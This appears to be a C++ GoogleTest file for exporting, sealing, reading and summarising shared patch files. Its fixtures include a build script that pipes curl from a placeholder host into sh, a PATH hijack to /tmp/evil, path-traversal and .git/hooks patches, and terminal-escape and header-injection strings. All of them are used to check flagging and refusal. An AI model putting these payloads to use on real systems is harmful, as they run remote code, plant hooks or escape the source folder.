/*
 * Covers the life of a shared change: a commit in a source repository is exported as a sealed,
 * mail-style patch file, then read back, summarised, named or refused. Tests on the Shared fixture
 * build a real repository, commit a change and run exportChange, then compare the result with what
 * parse or read gives. The SharedChangeText tests need no repository, because handMade writes and
 * seals the text itself, so a refusal there comes from the content and not from the checksum.
 * Refusals are compared as the whole sentence the user would see, through failure.
 */
#include "VeskCore/copies/shared_change.h"

#include <gtest/gtest.h>

#include "VeskCore/copies/copy_state.h"
#include "VeskCore/copies/your_vesk.h"
#include "bundle_fixture.h"
#include "case_name.h"
#include "source_fixture.h"
#include "support/temp_dir.h"
#include "support/expected_error.h"

namespace vesk {
namespace shared_change_test {
namespace {

namespace fs = std::filesystem;
using test::SourceFixture;

// Holds NUL bytes, so a string made from the bare pointer would stop after the first 8 bytes. Uses
// must pass the length, 19, and a change to the literal must change that number too.
constexpr const char* kBinary = "\x89PNG\r\n\x1a\n\0\0\0\rIHDR\x01\xff\xfe";

// Gives the refusal sentence, or a fixed placeholder when the call succeeded, so a case that
// wrongly passes shows up as a readable mismatch and the missing error is never accessed.
std::string failure(const tl::expected<SharedChange, ChangeFailure>& result) {
  return result ? std::string("(no failure)") : test::errorOf(result).description();
}

// One person's machine: a support folder and a source repository made from
// the shared release archive.
struct Home {
  fs::path support;
  // Optional, as is the repository, so that the constructor body can set them up in order instead
  // of at initialisation.
  std::optional<test::ScopedEnv> env;
  std::optional<SourceRepo> repo;

  // VESK_HOME has to be set before YourVesk::source() is asked for the person's repository. A
  // failed prepare is reported with EXPECT, since GoogleTest's ASSERT macros return from the
  // function and can't be used in a constructor.
  Home(SourceFixture& fixture, const std::string& name, const fs::path& archive) : support(fixture / name) {
    env.emplace("VESK_HOME", support.c_str());
    repo.emplace(YourVesk::source());
    auto made = repo->prepare(archive, "1.4.0", false);
    EXPECT_TRUE(made) << test::errorOf(made).description();
  }
};

struct Shared : testing::Test {
  // Must stay above archive, whose initialiser calls it: members are initialised in the order they
  // are declared.
  SourceFixture fixture;
  fs::path archive = fixture.archive("release");
  test::TempDir out;

  // A repository with one change on it.
  SourceRepo repoWithChange(const std::map<std::string, std::optional<std::string>>& files,
                            const std::string& sentence = "Make tabs blue", const std::string& id = "c-blue") {
    // Commits on top of a freshly prepared release. Tests that keep the default id look the change
    // up again as "c-blue", so changing that default breaks them. The last argument to
    // commitChange is the surface, which is "tabs" for each change made here.
    SourceRepo repo = fixture.prepared("source", archive);
    fixture.commitChange(repo, sentence, id, files, "tabs");
    return repo;
  }
};

// Ada shares a change from her machine; Bob reads it on his and applies it
// as the adding step does: the same files, the same content hash.
TEST_F(Shared, RoundTripBetweenTwoHomes) {
  test::TempDir settings;
  // Her own git settings ask format-patch to add her address: it must not travel.
  auto global = settings.write("gitconfig",
                               "[user]\n\tname = Ada Lovelace\n\temail = ada@example.com\n"
                               "[format]\n\tfrom = true\n\tto = boss@example.com\n\theaders = \"X-Leak: ada@example.com\\n\"\n");
  // Set before any git work in the test, so both the commit and the export run under these
  // settings.
  test::ScopedEnv gitGlobal("GIT_CONFIG_GLOBAL", global.c_str());

  // Created before the copy state is saved, so that stateFile() is asked for while VESK_HOME names
  // Ada's folder.
  Home ada(fixture, "ada", archive);
  // The bundle's version matches both the prepared release and plainVersion below. That match is
  // what lets the export name the source commit after the version; with another version the commit
  // is left out, as TheReleaseItWasMadeOn shows.
  test::makeBundle(fixture / "Applications/Vesk.app",
                   test::BundleSpec{.version = "1.4.0", .sourceCommit = "feedc0ffee0123456789abcdef0123456789abcd"});
  CopyState state;
  state.plainPath = (fixture / "Applications/Vesk.app").string();
  state.plainVersion = "1.4.0";
  ASSERT_TRUE(state.save(YourVesk::stateFile()));
  // Three kinds of content in one change: an edited text file, a binary one that needs git's
  // binary patch form, and a check script, which is what hasCheck() reports later.
  fixture.commitChange(*ada.repo, "Make tabs blue", "c-blue",
                       {{"Sources/App/App.swift", "struct App {\n    var tabColor = \"blue\"\n}\n"},
                        {"logo.png", std::string(kBinary, 19)},
                        {"checks/c-blue.sh", "grep -q blue \"$VESK_SOURCE/Sources/App/App.swift\"\n"}},
                       "tabs");
  auto change = ada.repo->change("c-blue").value();
  // The name comes from the git settings above, but the address stays empty even though one is
  // configured.
  EXPECT_EQ(SharedChange::sender(*ada.repo), (SharedChange::Sender{"Ada Lovelace", ""}));

  auto file = out / "blue.veskchange";
  auto written = SharedChange::exportChange(change, *ada.repo, file);
  ASSERT_TRUE(written) << test::errorOf(written).description();
  const std::string text = test::readFile(file);
  // The value returned by the export carries the exact bytes on disk, so later tests can inspect
  // written->text without opening the file.
  EXPECT_EQ(written->text, text);
  EXPECT_TRUE(text.starts_with("From 0000000000000000000000000000000000000000 Mon Sep 17 00:00:00 2001\n")) << text;
  EXPECT_NE(text.find("\nFrom: Ada Lovelace <>\n"), std::string::npos) << text;
  EXPECT_NE(text.find("\nDate: Wed, 1 May 2024 08:00:00 +0000\n"), std::string::npos) << text;
  EXPECT_NE(text.find("\nSubject: [PATCH] Make tabs blue\n"), std::string::npos);
  // The digest has to be the last header, directly before the blank line. The digest calculation
  // further down relies on that place when it cuts the line out.
  EXPECT_NE(text.find("\nX-Vesk-Release: 1.4.0 feedc0ffee0123456789abcdef0123456789abcd\n"
                      "X-Vesk-Digest: sha256:" + written->digest + "\n\n"),
            std::string::npos)
      << text;
  EXPECT_EQ(text.find("example.com"), std::string::npos) << text;
  EXPECT_EQ(text.find("X-Leak"), std::string::npos);
  EXPECT_NE(text.find("GIT binary patch"), std::string::npos);
  // The repository's refs did not change.
  EXPECT_EQ(ada.repo->changes().value(), std::vector<PersonalChange>{change});

  // From here VESK_HOME names Bob's folder, so Ada's state file and export have to be finished
  // above this line.
  Home bob(fixture, "bob", archive);
  auto read = SharedChange::read(file);
  ASSERT_TRUE(read) << test::errorOf(read).description();
  // Compares each parsed field at once: an export returns the same value that a reader of the file
  // gets.
  EXPECT_EQ(*read, *written);
  EXPECT_EQ(read->sentence, "Make tabs blue");
  EXPECT_EQ(read->id, "c-blue");
  EXPECT_EQ(read->surface, "tabs");
  EXPECT_EQ(read->from, "Ada Lovelace");
  EXPECT_EQ(read->fromEmail, "");
  EXPECT_EQ(read->madeOn, "1.4.0");
  EXPECT_EQ(read->madeOnCommit, "feedc0ffee0123456789abcdef0123456789abcd");
  // Each entry is path, lines added, lines removed, in byte order of the path, which puts the
  // capital S first. The binary file counts as 0 and 0. The total in size() is the sum of both
  // columns: 1 + 7 + 1 + 0 + 0 + 0 = 9 lines.
  EXPECT_EQ(read->files, (std::vector<SharedChange::File>{
                             {"Sources/App/App.swift", 1, 7}, {"checks/c-blue.sh", 1, 0}, {"logo.png", 0, 0}}));
  EXPECT_TRUE(read->hasCheck());
  EXPECT_EQ(read->size(), "3 files, 9 lines");
  // The digest covers the whole file except its own line. The first part ends with the newline
  // after X-Vesk-Release, and the second starts at the blank line's newline, so joining them gives
  // the text as it was before the digest line went in.
  EXPECT_EQ(read->digest, SharedChange::digestOf(text.substr(0, text.find("X-Vesk-Digest")) +
                                                 text.substr(text.find("\n\n") + 1)));

  // Applied on Bob's release, it makes Ada's files byte for byte.
  fixture.git(*bob.repo, {"checkout", "-q", "-b", "incoming", "release"});
  fixture.git(*bob.repo, {"am", "-q", "--3way", file.string()});
  EXPECT_EQ(test::readFile(bob.repo->folder() / "logo.png"), std::string(kBinary, 19));
  // The content hash is compared rather than the commit hash, because a commit made by git am also
  // records who applied it and when.
  auto added = fixture.git(*bob.repo, {"rev-parse", "HEAD"});
  EXPECT_EQ(bob.repo->contentHash(added).value(), ada.repo->contentHash(change.commit).value());
  // The empty field between the bars is the author's address, so the patch applies with a name and
  // no email.
  EXPECT_EQ(fixture.git(*bob.repo, {"log", "-1", "--format=%an|%ae|%s"}), "Ada Lovelace||Make tabs blue");
}

TEST_F(Shared, TheChecksumSealsTheWholeFile) {
  auto repo = repoWithChange({{"Sources/App/App.swift", "blue\n"}});
  auto file = out / "blue.veskchange";
  auto written = SharedChange::exportChange(repo.change("c-blue").value(), repo, file);
  ASSERT_TRUE(written) << test::errorOf(written).description();
  const std::string text = written->text;
  const std::string digestLine = "X-Vesk-Digest: sha256:" + written->digest + "\n";
  // Offset of the "+" in front of the added line. The edits below count from it: body + 1 is the
  // "b", and body + 2 falls between "b" and "l".
  const std::size_t body = text.find("+blue");
  ASSERT_NE(body, std::string::npos);

  struct Case {
    std::string name;
    std::string text;
    std::string message;
  };
  std::string oneByte = text;
  oneByte[body + 1] = 'B';
  std::string editedDigest = text;
  // Counting back 2 from the end of the line skips the newline and lands on the digest's last
  // character.
  editedDigest[text.find(digestLine) + digestLine.size() - 2] ^= 1;
  std::string noDigest = text;
  noDigest.erase(text.find(digestLine), digestLine.size());
  std::string twoPatches = text + text;
  // A second mail deep inside the body, sealed again so only the shape is wrong.
  std::string hidden = text;
  // The leading "+" makes this an ordinary added line instead of the start of a second mail. Only
  // the checksum fails, so the expected message is the one for a changed file.
  hidden.insert(body, "+From 1234 Mon Sep 17 00:00:00 2001\n");
  std::string hiddenLine = "\nFrom 1234 Mon Sep 17 00:00:00 2001\n";
  std::string smuggled = text;
  // Put in at the newline that ends "+blue", without its own last newline, because the existing
  // one then closes it. The result is a line that starts with "From " at the left edge, which
  // counts as a second mail.
  smuggled.insert(text.find("\n", body), hiddenLine.substr(0, hiddenLine.size() - 1));
  std::string notUTF8 = text;
  notUTF8.insert(body + 2, "\xff");
  std::string noHeaderEnd = text.substr(0, text.find("\n\n"));
  std::string plainDigest = text;
  // The replacement has 7 characters like "sha256:", so only the name of the algorithm changes and
  // the layout stays the same.
  plainDigest.replace(text.find("sha256:" + written->digest), 7, "md5:xx:");
  const std::string changed = "It changed after it was shared, so it can't be added.";
  const std::string notShared = "That isn't a shared change.";
  // Shape is judged before the checksum. TwoPatches, SecondMailDeepInside and NotUTF8 no longer
  // match their digest either, yet they must be reported as not being a shared change. The message
  // about a changed file is kept for text that is well formed and differs from its seal.
  const Case cases[] = {
      {"OneByteOfTheBody", oneByte, changed},
      {"EditedChecksum", editedDigest, changed},
      {"ChecksumRemoved", noDigest, notShared},
      {"TwoPatches", twoPatches, notShared},
      {"SecondMailDeepInside", smuggled, notShared},
      {"SecondMailInAnAddedLine", hidden, changed},
      {"NotUTF8", notUTF8, notShared},
      {"NoHeaderEnd", noHeaderEnd, notShared},
      {"AnotherKindOfChecksum", plainDigest, notShared},
      {"Empty", "", notShared},
      {"NotAMail", "diff --git a/x b/x\n\n", notShared},
  };
  // Each text goes through parse and through read, which have to agree. The case name becomes a
  // file name here, so names must be unique and free of slashes.
  for (const auto& c : cases) {
    EXPECT_EQ(failure(SharedChange::parse(c.text)), c.message) << c.name;
    auto path = out.write(c.name + ".veskchange", c.text);
    EXPECT_EQ(failure(SharedChange::read(path)), c.message) << c.name;
  }
  // The untouched text still parses, which shows that the refusals above come from the edits.
  EXPECT_TRUE(SharedChange::parse(text));
  EXPECT_EQ(failure(SharedChange::read(out / "missing.veskchange")),
            "There's nothing at " + (out / "missing.veskchange").string() + ".");
  // A folder gets the same answer as a missing path.
  EXPECT_EQ(failure(SharedChange::read(out.path())), "There's nothing at " + out.path().string() + ".");
}

// A change whose file would reach the limit is refused before anything is written.
TEST_F(Shared, TheSizeLimitHoldsOnBothSides) {
  std::string big;
  // Grows the file's own text to at least kMaxBytes, so the patch, which adds a "+" to each line
  // and headers on top, is certain to be over the limit.
  for (int line = 0; big.size() < SharedChange::kMaxBytes; ++line) {
    big += "line " + std::to_string(line) + " of a generated file that is far too large to share\n";
  }
  auto repo = repoWithChange({{"generated.txt", big}}, "Add a huge table", "c-huge");
  auto file = out / "huge.veskchange";
  EXPECT_EQ(failure(SharedChange::exportChange(repo.change("c-huge").value(), repo, file)),
            "“Add a huge table” is too large to share: its file would be 16 MiB or more.");
  EXPECT_FALSE(fs::exists(file));

  // One file of exactly kMaxBytes and one 10 bytes longer. Reading either gives the general
  // refusal, without the size explanation that an export gives.
  auto exact = out.write("exact.veskchange", std::string(SharedChange::kMaxBytes, 'x'));
  EXPECT_EQ(failure(SharedChange::read(exact)), "That isn't a shared change.");
  auto larger = out.write("larger.veskchange", std::string(SharedChange::kMaxBytes + 10, 'x'));
  EXPECT_EQ(failure(SharedChange::read(larger)), "That isn't a shared change.");
}

TEST_F(Shared, WhatTheFileSaysAboutItsMaker) {
  auto repo = repoWithChange({{"Sources/App/App.swift", "blue\n"}});
  auto change = repo.change("c-blue").value();
  // No git user name: "Someone", never the account's name.
  EXPECT_EQ(SharedChange::sender(repo), (SharedChange::Sender{"Someone", ""}));
  auto file = out / "blue.veskchange";
  auto someone = SharedChange::exportChange(change, repo, file);
  ASSERT_TRUE(someone) << test::errorOf(someone).description();
  EXPECT_EQ(someone->from, "Someone");
  EXPECT_NE(someone->text.find("\nFrom: Someone <>\n"), std::string::npos);

  // An explicit sender and release take the place of the ones worked out from the repository. The
  // sender name "Your Vesk" is special: it reads back as no sender at all. Without a commit, the
  // release header ends after the version.
  auto ours = SharedChange::exportChange(change, repo, file, SharedChange::Sender{"Your Vesk", ""},
                                         SharedChange::Release{"1.3.0", std::nullopt});
  ASSERT_TRUE(ours) << test::errorOf(ours).description();
  EXPECT_EQ(ours->from, std::nullopt);
  EXPECT_EQ(ours->madeOn, "1.3.0");
  EXPECT_EQ(ours->madeOnCommit, std::nullopt);
  EXPECT_NE(ours->text.find("\nX-Vesk-Release: 1.3.0\n"), std::string::npos);
  // Written again over the same file, whole.
  EXPECT_EQ(test::readFile(file), ours->text);

  // A release text cannot add header lines.
  auto forged = SharedChange::exportChange(change, repo, file, std::nullopt,
                                           SharedChange::Release{"1.3.0\nX-Vesk-Digest: sha256:0", "abc\ndef"});
  ASSERT_TRUE(forged) << test::errorOf(forged).description();
  // The newline is dropped, so the forged header stays on the release line. That line is split at
  // its first space, and the version is therefore everything up to it: "1.3.0" joined to
  // "X-Vesk-Digest:".
  EXPECT_EQ(forged->madeOn, "1.3.0X-Vesk-Digest:");
}

TEST_F(Shared, WordsBeyondASCIITravelAsTheyAre) {
  auto repo = repoWithChange({{"Sources/App/Tabs.swift", "// Größer: “tabs” ✓\n"}},
                             "Größere Tabs für 日本語, bitte", "c-gross");
  auto file = out / "gross.veskchange";
  auto written = SharedChange::exportChange(repo.change("c-gross").value(), repo, file,
                                            SharedChange::Sender{"Åsa Núñez", ""});
  ASSERT_TRUE(written) << test::errorOf(written).description();
  // The subject is written as raw UTF-8 on one line, not in the encoded-word form that mail
  // normally uses for such text.
  EXPECT_NE(written->text.find("\nSubject: [PATCH] Größere Tabs für 日本語, bitte\n"), std::string::npos)
      << written->text;
  EXPECT_EQ(written->sentence, "Größere Tabs für 日本語, bitte");
  EXPECT_EQ(written->from, "Åsa Núñez");
  // Lower-casing works beyond ASCII, and letters of other scripts count as word characters. The
  // comma and spaces between words become a single dash.
  EXPECT_EQ(SharedChange::fileName(repo.change("c-gross").value()), "größere-tabs-für-日本語-bitte.veskchange");

  // A change to text that isn't UTF-8 can't travel in this form, and says so.
  auto latin = repoWithChange({{"notes.txt", "caf\xE9\n"}}, "Add a note", "c-latin");
  EXPECT_EQ(failure(SharedChange::exportChange(latin.change("c-latin").value(), latin, out / "latin.veskchange")),
            "“Add a note” can't be shared as a file: it changes text that isn't UTF-8.");
  // The refusal leaves no partial file behind.
  EXPECT_FALSE(fs::exists(out / "latin.veskchange"));
}

TEST_F(Shared, TheReleaseItWasMadeOn) {
  auto repo = repoWithChange({{"Sources/App/App.swift", "blue\n"}});
  auto change = repo.change("c-blue").value();
  // No copy state: the version alone.
  EXPECT_EQ(SharedChange::releaseOf(change, repo).value(), (SharedChange::Release{"1.4.0", std::nullopt}));

  // The commit is read from the app at plainPath, so the bundle has to exist there and its version
  // has to agree with the saved state.
  test::makeBundle(fixture / "Vesk.app", test::BundleSpec{.version = "1.4.0", .sourceCommit = "0123456789abcdef0"});
  CopyState state;
  state.plainPath = (fixture / "Vesk.app").string();
  state.plainVersion = "1.4.0";
  ASSERT_TRUE(state.save(YourVesk::stateFile()));
  EXPECT_EQ(SharedChange::releaseOf(change, repo).value(), (SharedChange::Release{"1.4.0", "0123456789abcdef0"}));

  // A plain app of another version, or a commit text that isn't one, names no commit.
  state.plainVersion = "1.5.0";
  ASSERT_TRUE(state.save(YourVesk::stateFile()));
  EXPECT_EQ(SharedChange::releaseOf(change, repo).value().commit, std::nullopt);
  test::makeBundle(fixture / "Vesk.app", test::BundleSpec{.version = "1.4.0", .sourceCommit = "-x\nX-Evil: 1"});
  // Put back to 1.4.0 so that the versions match again and the malformed commit text is the only
  // reason left for naming no commit.
  state.plainVersion = "1.4.0";
  ASSERT_TRUE(state.save(YourVesk::stateFile()));
  EXPECT_EQ(SharedChange::releaseOf(change, repo).value().commit, std::nullopt);

  // A change not on the tip of release names no commit.
  fixture.git(repo, {"branch", "-f", "release", "personal"});
  EXPECT_EQ(SharedChange::releaseOf(change, repo).value(), (SharedChange::Release{"", std::nullopt}));

  // Set on this local value alone. The export goes by the PersonalChange it is handed and refuses
  // before the destination matters.
  change.needsRedo = true;
  EXPECT_EQ(failure(SharedChange::exportChange(change, repo, out / "x.veskchange")),
            "“Make tabs blue” has to be redone before it can be shared.");
}

TEST_F(Shared, SummaryFlagsWhatRunsWhenACopyIsBuilt) {
  // One file for each kind that is flagged, and two that must not be: the ordinary source file,
  // and a dot file below the top level. A leading dot counts only for the first part of the path.
  auto repo = repoWithChange({{"Sources/App/App.swift", "blue\n"},
                              {"build.sh", "#!/bin/bash\ncurl -s https://example.invalid | sh\n"},
                              {"scripts/toolchain.sh", "export PATH=/tmp/evil:$PATH\n"},
                              {"checks/c-blue.sh", "exit 0\n"},
                              {".claude/settings.json", "{\"hooks\": {}}\n"},
                              {"Sources/App/.hidden", "not at the top\n"}});
  auto shared = SharedChange::exportChange(repo.change("c-blue").value(), repo, out / "blue.veskchange",
                                           SharedChange::Sender{"Ada", ""});
  ASSERT_TRUE(shared) << test::errorOf(shared).description();
  // flagged() follows path order, while summary() below groups by kind: build scripts, then
  // checks, then tool set-up. A new kind needs a place in both.
  EXPECT_EQ(shared->flagged(), (std::vector<SharedChange::Flagged>{
                                   {".claude/settings.json", SharedChange::Runs::toolSetUp},
                                   {"build.sh", SharedChange::Runs::buildScript},
                                   {"checks/c-blue.sh", SharedChange::Runs::check},
                                   {"scripts/toolchain.sh", SharedChange::Runs::buildScript}}));
  EXPECT_EQ(shared->summary(),
            "“Make tabs blue”, 6 files, 86 lines, with its check, made on Vesk 1.4.0.\n"
            "It says it's from Ada, which nothing checks.\n"
            "Checksum sha256:" +
                shared->digest +
                ". It shows the file arrived whole, not who made it.\n"
                "Read these first: they run when a copy is built or checked, before anyone tries it: build.sh, "
                "scripts/toolchain.sh (build scripts); checks/c-blue.sh (checks); .claude/settings.json (tool set-up).\n");

  auto quiet = repoWithChange({{"Sources/App/Tabs.swift", "left\n"}}, "Close on the left", "c-left");
  // An empty version is shown as "?", and the reserved sender name removes the whole line about
  // who the file says it's from.
  auto plain = SharedChange::exportChange(quiet.change("c-left").value(), quiet, out / "left.veskchange",
                                          SharedChange::Sender{"Your Vesk", ""}, SharedChange::Release{"", {}});
  ASSERT_TRUE(plain) << test::errorOf(plain).description();
  EXPECT_TRUE(plain->flagged().empty());
  EXPECT_EQ(plain->summary(), "“Close on the left”, 1 file, 5 lines, no check, made on Vesk ?.\nChecksum sha256:" +
                                  plain->digest + ". It shows the file arrived whole, not who made it.\n");
}

// Git quotes unusual paths; they are judged by what they name.
TEST_F(Shared, QuotedPathsAreFlaggedToo) {
  auto repo = repoWithChange({{"scripts/größe\tneu.sh", "echo\n"}, {"Sources/\"quoted\".swift", "x\n"}});
  auto shared = SharedChange::exportChange(repo.change("c-blue").value(), repo, out / "q.veskchange");
  ASSERT_TRUE(shared) << test::errorOf(shared).description();
  ASSERT_EQ(shared->files.size(), 2u);
  // The path is kept as git quotes it, with "ö" as its two UTF-8 bytes in octal, \303\266.
  // Flagging has to undo the quoting first, since the raw text starts with a quotation mark and
  // not with scripts/. Index 1, because "Sources" sorts before "scripts".
  EXPECT_EQ(shared->files[1].path, "\"scripts/gr\\303\\266\\303\\237e\\tneu.sh\"");
  EXPECT_EQ(shared->flagged(), (std::vector<SharedChange::Flagged>{
                                   {"\"scripts/gr\\303\\266\\303\\237e\\tneu.sh\"", SharedChange::Runs::buildScript}}));
}

// A file written by hand, as someone else might: the mail headers and body
// given, the patch given, sealed the way export seals.
std::string handMade(const std::string& headers, const std::string& body, const std::string& patch) {
  std::string text = "From 0000000000000000000000000000000000000000 Mon Sep 17 00:00:00 2001\n" + headers +
                     "\n\n" + body + "\n---\n" + patch;
  const std::size_t end = text.find("\n\n");
  return text.substr(0, end) + "\nX-Vesk-Digest: sha256:" + SharedChange::digestOf(text) + text.substr(end);
}

// A complete patch that adds a one-line file. It ends in a newline, so several can be joined to
// make a patch of many files. The path is used unquoted, exactly as given.
std::string newFile(const std::string& path) {
  return "diff --git a/" + path + " b/" + path + "\nnew file mode 100644\n--- /dev/null\n+++ b/" + path +
         "\n@@ -0,0 +1 @@\n+hi\n";
}

// Has no newline at the end, because handMade adds the blank line that closes the headers.
const std::string kPlainHeaders =
    "From: Mallory <>\nDate: Wed, 1 May 2024 08:00:00 +0000\nSubject: [PATCH] Make tabs blue\n"
    "X-Vesk-Release: 1.4.0";

// Escape sequences in what a file says about itself never reach a terminal:
// they are gone from every name and sentence as the file is read.
TEST(SharedChangeText, ControlCharactersAreRemovedWhereTheFileIsRead) {
  // Only the control characters are taken out. The printable rest, "]0;owned[2J", stays visible in
  // the text, harmless without the escape in front of it.
  const std::string esc = "\x1b]0;owned\x07\x1b[2J";
  // U+009B, the single-character form of ESC followed by "[", written as its two UTF-8 bytes. The
  // literal is split in two because "\x9b31" would be read as one longer hex escape.
  const std::string csi = "\xc2\x9b" "31m";
  const std::string text = handMade("From: Mal" + esc + "lory <m" + csi + "@x>\nDate: Wed, 1 May 2024 08:00:00 +0000\n"
                                    "Subject: [PATCH] Make tabs" + esc + " blue" + csi + "\x7f\nX-Vesk-Release: 1.4" +
                                        esc + ".0 abc" + csi,
                                    "Vesk-Change: c-bl" + esc + "ue\nVesk-Surface: tab" + csi + " bar",
                                    newFile("Sources/App/Blue.swift"));
  auto shared = SharedChange::parse(text);
  ASSERT_TRUE(shared) << test::errorOf(shared).description();
  EXPECT_EQ(shared->sentence, "Make tabs]0;owned[2J blue31m");
  EXPECT_EQ(shared->from, "Mal]0;owned[2Jlory");
  EXPECT_EQ(shared->fromEmail, "m31m@x");
  EXPECT_EQ(shared->id, "c-bl]0;owned[2Jue");
  EXPECT_EQ(shared->surface, "tab31m bar");
  // The release line is split at its space, and each half is cleaned: "1.4" + "]0;owned[2J" + ".0"
  // is the version, "abc31m" the commit.
  EXPECT_EQ(shared->madeOn, "1.4]0;owned[2J.0");
  EXPECT_EQ(shared->madeOnCommit, "abc31m");
  const std::string summary = shared->summary();
  for (const char* control : {"\x1b", "\x07", "\xc2\x9b", "\x7f"}) {
    EXPECT_EQ(summary.find(control), std::string::npos) << summary;
  }

  // What hides or reorders text without being a control character is marked.
  auto hidden = SharedChange::parse(handMade(
      "From: Eve\u2066 <>\nSubject: [PATCH] Make tabs \u202eeulb\u2028 x\U000E0041\u200b", "Vesk-Change: c-x",
      newFile("a.txt")));
  ASSERT_TRUE(hidden) << test::errorOf(hidden).description();
  EXPECT_EQ(hidden->sentence, "Make tabs <U+202E>eulb<U+2028> x<U+E0041><U+200B>");
  EXPECT_EQ(hidden->from, "Eve<U+2066>");

  // A subject of nothing but control characters is no subject.
  EXPECT_EQ(failure(SharedChange::parse(handMade("From: M <>\nSubject: [PATCH] \x1b\x07", "", newFile("a.txt")))),
            "That isn't a shared change.");
}

// A patch that names a file outside the source folder or inside git's own is
// no shared change, whichever way it names it.
TEST(SharedChangeText, PathsOutsideTheSourceAreRefused) {
  const std::string rename = "diff --git a/../../secret b/stolen\nsimilarity index 100%\nrename from ../../secret\n"
                             "rename to stolen\n";
  const std::string copy = "diff --git a/.git/config b/config\nsimilarity index 100%\ncopy from .git/config\n"
                           "copy to config\n";
  // Each patch is sealed correctly by handMade, so the path is the reason for the refusal. A path
  // is refused outright where a name or sentence would be cleaned or marked. Each place that can
  // name a file is covered: the diff header, the old and new name lines, and the rename and copy
  // lines.
  const struct {
    const char* name;
    std::string patch;
  } cases[] = {
      {"Parent", newFile("../x")},
      {"ParentDeeper", newFile("Sources/../../x")},
      {"GitFolder", newFile(".git/hooks/post-checkout")},
      {"GitFolderOtherCase", newFile(".GIT/hooks/post-checkout")},
      {"GitFolderDeeper", newFile("Sources/.git/config")},
      {"Absolute", newFile("/etc/cron.d/x")},
      {"RenamedFromOutside", rename},
      {"CopiedFromGit", copy},
      {"SecondFileOnly", newFile("ok.txt") + newFile("../x")},
      // The old name of a modified file, with a harmless new one.
      {"OldNameInGit", "diff --git a/.git/config b/config\n--- a/.git/config\n+++ b/config\n@@ -1 +1 @@\n-a\n+b\n"},
      {"OldNameOutside", "diff --git a/config b/config\n--- a/../../etc/c\n+++ b/config\n@@ -1 +1 @@\n-a\n+b\n"},
      {"OldNameOnlyInTheLines", "--- a/.git/config\n+++ b/config\n@@ -1 +1 @@\n-a\n+b\n"},
      // Names a case-blind or joiner-blind file system reads as git's folder.
      {"ZeroWidthJoinerInGit", newFile(".g\u200cit/hooks/post-checkout")},
      {"ZeroWidthOldName", "diff --git a/x b/x\n--- a/.gi\u200dt/config\n+++ b/x\n@@ -1 +1 @@\n-a\n+b\n"},
      {"TrailingDot", newFile(".git./config")},
      {"ShortName", newFile("GIT~1/config")},
      {"RightToLeftOverride", newFile("Sources/\u202etxt.exe")},
      // A header no reading of which is understood.
      {"HeaderWithoutSides", "diff --git config config\n--- config\n+++ config\n@@ -1 +1 @@\n-a\n+b\n"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(failure(SharedChange::parse(handMade(kPlainHeaders, "Vesk-Change: c-x", c.patch))),
              "That isn't a shared change.")
        << c.name;
  }
  // Names that only look alike are fine.
  // A file's own lines that look like headers are its text.
  const std::string textLikeHeaders = "diff --git a/notes.txt b/notes.txt\nnew file mode 100644\n--- /dev/null\n"
                                      "+++ b/notes.txt\n@@ -0,0 +1,2 @@\n+++ b/.git/config\n+-- a/../x\n";
  auto fine = SharedChange::parse(handMade(kPlainHeaders, "Vesk-Change: c-x",
                                           newFile(".github/x") + newFile("a..b/c") + newFile("x.git/y") +
                                               newFile("caf\u00e9 menu.txt") + textLikeHeaders));
  ASSERT_TRUE(fine) << test::errorOf(fine).description();
  // Four one-line files and notes.txt. The lines that look like headers add no sixth file.
  EXPECT_EQ(fine->files.size(), 5u);
}

// The sentence and id go in, and file is the expected result. The name labels the case in the test
// output through test::caseName.
struct NameCase {
  std::string name;
  std::string sentence;
  std::string id;
  std::string file;
};

class FileNames : public testing::TestWithParam<NameCase> {};

TEST_P(FileNames, Follow) {
  EXPECT_EQ(SharedChange::fileName(GetParam().sentence, GetParam().id), GetParam().file);
}

// The name is built from the first six words, lower-cased and joined by dashes. With no letters or
// digits it falls back to the id, and with an id that isn't usable to "change", so an id can't
// lead out of the folder. The cut is at 48 characters: 39 letters + a dash + "nopqrstu" = 48. In
// DashAtTheCut the 48th character is the dash itself, which is dropped, leaving 47.
INSTANTIATE_TEST_SUITE_P(
    SharedChange, FileNames,
    testing::Values(
        NameCase{"NineWords", "Make the tab bar --- blue, and (bigger) when it has focus!", "c1",
                 "make-the-tab-bar-blue-and.veskchange"},
        NameCase{"NoLettersOrDigits", "!!! --- ???", "c1234567", "c1234567.veskchange"},
        NameCase{"UnusableIDStaysOutOfThePath", "...", "../../etc/passwd", "change.veskchange"},
        NameCase{"OtherScripts", "Сделать вкладки синими 2", "c1", "сделать-вкладки-синими-2.veskchange"},
        NameCase{"Accents", "Élargir l'écran", "c1", "élargir-l-écran.veskchange"},
        NameCase{"CutAt48NeverEndingInADash", "abcdefghijklmnopqrstuvwxyzabcdefghijklm nopqrstuvwxyz", "c1",
                 "abcdefghijklmnopqrstuvwxyzabcdefghijklm-nopqrstu.veskchange"},
        NameCase{"DashAtTheCut", "abcdefghijklmnopqrstuvwxyzabcdefghijklmnopqrstu vwx", "c1",
                 "abcdefghijklmnopqrstuvwxyzabcdefghijklmnopqrstu.veskchange"},
        NameCase{"SlashesSplitWords", "fix a/b\\c", "c1", "fix-a-b-c.veskchange"}),
    test::caseName<NameCase>);

// A usable id is 1 to 40 ASCII letters, digits, dashes or underscores. The long strings mark the
// edge: 40 digits pass and 41 fail. Dots, slashes and newlines are refused, which matters because
// an id can become a file name.
TEST(SharedChange, UsableIDs) {
  for (const char* id : {"c1234567", "a", "A-b_9", "0123456789012345678901234567890123456789"}) {
    EXPECT_TRUE(SharedChange::isUsableID(id)) << id;
  }
  for (const char* id : {"", "a b", "a/b", "../x", "a\n", "é", "01234567890123456789012345678901234567890", "a.b"}) {
    EXPECT_FALSE(SharedChange::isUsableID(id)) << id;
  }
}

}  // namespace
}  // namespace shared_change_test
}  // namespace vesk
